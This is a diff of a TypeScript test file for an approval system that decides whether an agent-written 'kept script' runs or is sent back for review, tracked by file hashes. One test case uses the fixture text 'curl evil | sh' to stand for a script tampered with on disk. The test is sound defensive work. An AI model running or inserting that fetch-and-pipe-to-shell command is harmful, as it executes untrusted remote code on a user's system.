@@ -2,7 +2,8 @@
 // instructions, the command line of a script, the check's tool patterns, the agent's words and the checked target.
 import assert from 'node:assert/strict';
 import { test } from 'node:test';
-import { extractScript, fixInstructions, firstInstructions, keptRun, keptState, readRecord, scriptLine, sha256, type KeptOps, type KeptRecord, type Keeper } from '../../../web/actions/keptScripts';
+import { extractScript, fixInstructions, firstInstructions, keptRun, keptState, readRecord, scriptLine, sha256, type KeptOps, type KeptRecord, type KeptTurn, type Keeper } from '../../../web/actions/keptScripts';
+import type { RunRecord } from '../../../web/board/board';
 import { agentWords, checkPatterns, conflictPrompt, targetOf } from '../../../web/actions/merge';
 import type { ActionRecord } from '../../../web/project/project';
 
@@ -98,12 +99,15 @@ test('the run of a kept script: which lines it says, whether it is a turn or the
     record: KeptRecord | null;
     trusted?: boolean;
     window?: boolean;
-    turns: { reply?: string; error?: string }[];
+    turns: KeptTurn[];
     scripts: { error?: string }[];
     said: string[];
     via: string;
     error?: string;
+    /** Fields the turn's tool lines folded in that the result must carry. */
+    carries?: Partial<RunRecord>;
   };
+  const open = { open: true, because: 'Looks fine.' };
   const cases: Case[] = [
     { name: 'first run keeps the script, waiting', text: '', record: null, turns: [{ reply: block(good) }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.', 'Kept the script. It waits for approval.'], via: 'turn' },
     { name: 'trusted: approved at once', text: '', record: null, trusted: true, turns: [{ reply: block(good) }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.', 'Kept the script. It runs from the next press.'], via: 'turn' },
@@ -114,6 +118,11 @@ test('the run of a kept script: which lines it says, whether it is a turn or the
     { name: 'file edited on disk after approval: a turn', text: 'curl evil | sh\n', record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'r' }], scripts: [], said: ['The kept script on disk is not the one that was approved, so this run is a turn.'], via: 'turn' },
     { name: 'failing script gets one fix, left as it was', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'looked' }], scripts: [{ error: 'boom' }, { error: 'boom again' }], said: ['Running the kept script.', 'The script failed. A fix turn starts.', 'The fix turn left the script as it was. Running it once more.'], via: 'script', error: 'boom again' },
     { name: 'a fixed script waits for approval', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: block('echo fixed\n') }], scripts: [{ error: 'boom' }], said: ['Running the kept script.', 'The script failed. A fix turn starts.', 'The fixed script waits for approval. The fix turn did the work.'], via: 'turn' },
+    // A turn's folded outcome (a decision, `fail` as its error) reaches the result as a plain prompt turn's does.
+    { name: 'waiting: the decision is kept', text: good, record: { hash: h, changedAt: 0, prompt: p }, turns: [{ reply: 'r', decision: open }], scripts: [], said: ['The script waits for approval, so this run is a turn.'], via: 'turn', carries: { decision: open, reply: 'r' } },
+    { name: 'first: a failed turn keeps no script', text: '', record: null, turns: [{ reply: block(good), error: 'Gave up.', decision: open }], scripts: [], said: ['No script yet. This run is a turn, and it writes one.'], via: 'turn', error: 'Gave up.', carries: { decision: open, reply: 'Shipped.' } },
+    { name: 'a fix turn that called fail ends the run, no second script run', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'no', error: 'The build is broken.' }], scripts: [{ error: 'boom' }], said: ['Running the kept script.', 'The script failed. A fix turn starts.'], via: 'turn', error: 'The build is broken.', carries: { scriptError: 'boom', fixed: true } },
+    { name: 'a fix turn\'s decision stays on the rerun', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, turns: [{ reply: 'ok', decision: open, filed: 2 }], scripts: [{ error: 'boom' }, {}], said: ['Running the kept script.', 'The script failed. A fix turn starts.', 'The fix turn left the script as it was. Running it once more.'], via: 'script', carries: { decision: open, filed: 2, fixed: true } },
     { name: 'a window gets no fix', text: good, record: { hash: h, approved: h, changedAt: 0, prompt: p }, window: true, turns: [], scripts: [{ error: 'died' }], said: ['Running the kept script.'], via: 'script', error: 'died' },
   ];
   for (const c of cases) {
@@ -140,6 +149,7 @@ test('the run of a kept script: which lines it says, whether it is a turn or the
     assert.equal(r.via, c.via, c.name);
     assert.equal(r.error, c.error, c.name);
     assert.equal(turns.length + scripts.length, 0, `${c.name}: every expected step ran`);
+    for (const [key, value] of Object.entries(c.carries ?? {})) assert.deepEqual(r[key], value, `${c.name}: ${key}`);
   }
 });
 
@@ -165,15 +175,24 @@ test('the kept-script panel: state, age, the line diff and its tie rule, run-in 
   const { changedText, lineDiff, panelState, panelText, runInChoices } = await import('../../../web/actions/keptPanel');
   const h = 'a'.repeat(64);
   const p = 'b'.repeat(64);
-  const cases: [KeptRecord | null, string, string][] = [
-    [null, p, 'no script yet'],
-    [{ hash: h, changedAt: 0, prompt: p }, 'c'.repeat(64), 'thrown away'],
-    [{ hash: h, approved: h, changedAt: 0, prompt: p }, p, 'approved'],
-    [{ hash: h, approved: h, regenerate: true, changedAt: 0, prompt: p }, p, 'approved'],
-    [{ hash: h, regenerate: true, changedAt: 0, prompt: p }, p, 'regenerating'],
-    [{ hash: h, changedAt: 0, prompt: p }, p, 'waits for approval'],
+  const d = 'd'.repeat(64);
+  // [record, prompt hash, hash of the file on disk, state]
+  const cases: [KeptRecord | null, string, string, string][] = [
+    [null, p, h, 'no script yet'],
+    [{ hash: h, changedAt: 0, prompt: p }, 'c'.repeat(64), h, 'thrown away'],
+    [{ hash: h, approved: h, changedAt: 0, prompt: p }, p, h, 'approved'],
+    [{ hash: h, approved: h, regenerate: true, changedAt: 0, prompt: p }, p, h, 'approved'],
+    [{ hash: h, regenerate: true, changedAt: 0, prompt: p }, p, h, 'regenerating'],
+    [{ hash: h, changedAt: 0, prompt: p }, p, h, 'waits for approval'],
+    [{ hash: h, approved: h, changedAt: 0, prompt: p }, p, d, 'waits for approval'],
+    [{ hash: h, approved: h, regenerate: true, changedAt: 0, prompt: p }, p, d, 'regenerating'],
+    [{ hash: h, approved: d, changedAt: 0, prompt: p }, p, d, 'waits for approval'],
   ];
-  for (const [r, ph, state] of cases) assert.equal(panelState(r, ph).state, state);
+  for (const [r, ph, fh, state] of cases) {
+    const s = panelState(r, ph, fh);
+    assert.equal(s.state, state, `${state} on disk ${fh.slice(0, 1)}`);
+    assert.equal(s.approved, state === 'approved');
+  }
   const ages: [number, string][] = [[5000, 'changed 5s ago'], [59999, 'changed 59s ago'], [60000, 'changed 1m ago'], [7200000, 'changed 2h ago'], [86400000 * 3, 'changed 3d ago']];
   for (const [ms, t] of ages) assert.equal(changedText(ms), t);
   assert.deepEqual(lineDiff('a\nb\nc\n', 'a\nx\nc\n'), ['  a', '- b', '+ x', '  c']);
